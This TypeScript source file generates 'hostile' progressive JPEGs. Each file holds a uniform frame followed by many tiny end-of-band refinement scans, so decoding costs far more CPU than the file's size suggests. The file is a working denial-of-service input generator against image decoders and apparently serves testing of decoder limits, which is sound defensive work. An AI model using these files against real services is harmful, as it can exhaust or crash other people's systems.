/**
 * Progressive JPEGs that cost a decoder far more than their size: a frame of any size whose
 * blocks are all grey, sent as one DC scan and then `refinements` AC refinement scans that each
 * say "nothing here" for every block in a few bytes. Valid for every decoder; each scan still
 * makes the decoder visit every block of its component.
 */
export interface HostileJpeg {
  width: number;
  height: number;
  /** 1 (grey) or 3 (colour, no subsampling). */
  components: 1 | 3;
  /** AC refinement scans after the first DC and AC scans. */
  refinements: number;
}

class BitWriter {
  private readonly bytes: number[] = [];
  private current = 0;
  private used = 0;

  write(value: number, length: number): void {
    for (let bit = length - 1; bit >= 0; bit--) {
      this.current = (this.current << 1) | ((value >> bit) & 1);
      if (++this.used === 8) this.flushByte();
    }
  }

  /** Pads the last byte with ones and gives the entropy-coded bytes, 0xFF stuffed with 0x00. */
  finish(): number[] {
    if (this.used > 0) this.write(0xff, 8 - this.used);
    return this.bytes;
  }

  private flushByte(): void {
    this.bytes.push(this.current);
    if (this.current === 0xff) this.bytes.push(0x00);
    this.current = 0;
    this.used = 0;
  }
}

const segment = (marker: number, body: number[]): number[] => [
  0xff,
  marker,
  (body.length + 2) >> 8,
  (body.length + 2) & 0xff,
  ...body,
];

export function hostileJpeg({ width, height, components, refinements }: HostileJpeg): Uint8Array {
  const ids = components === 1 ? [1] : [1, 2, 3];
  const blocks = Math.ceil(width / 8) * Math.ceil(height / 8);
  const out: number[] = [0xff, 0xd8];
  out.push(...segment(0xdb, [0x00, ...new Array<number>(64).fill(1)]));
  out.push(
    ...segment(0xc2, [
      8,
      height >> 8,
      height & 0xff,
      width >> 8,
      width & 0xff,
      ids.length,
      ...ids.flatMap((id) => [id, 0x11, 0]),
    ]),
  );
  // One code each: DC difference category 0 ("0"), and AC EOB14, an end-of-band run of
  // 2^14 plus 14 extra bits ("0" then 14 bits), the longest run one symbol can say.
  const oneCode = [1, ...new Array<number>(15).fill(0)];
  out.push(...segment(0xc4, [0x00, ...oneCode, 0x00]));
  out.push(...segment(0xc4, [0x10, ...oneCode, 0xe0]));

  // DC first scan, all components interleaved: one bit per block.
  const dc = new BitWriter();
  for (let i = 0; i < blocks * ids.length; i++) dc.write(0, 1);
  out.push(...segment(0xda, [ids.length, ...ids.flatMap((id) => [id, 0x00]), 0, 0, 0x00]));
  out.push(...dc.finish());

  const acScan = (id: number, approximation: number): void => {
    const bits = new BitWriter();
    for (let left = blocks; left > 0; left -= 32_767) bits.write((0 << 14) | 0x3fff, 15);
    out.push(...segment(0xda, [1, id, 0x00, 1, 63, approximation]));
    out.push(...bits.finish());
  };
  // The first AC scan at point transform 1, then refinements down to 0, again and again.
  for (const id of ids) acScan(id, 0x01);
  for (let i = 0; i < refinements; i++) acScan(ids[i % ids.length] ?? 1, 0x10);
  out.push(0xff, 0xd9);
  return new Uint8Array(out);
}
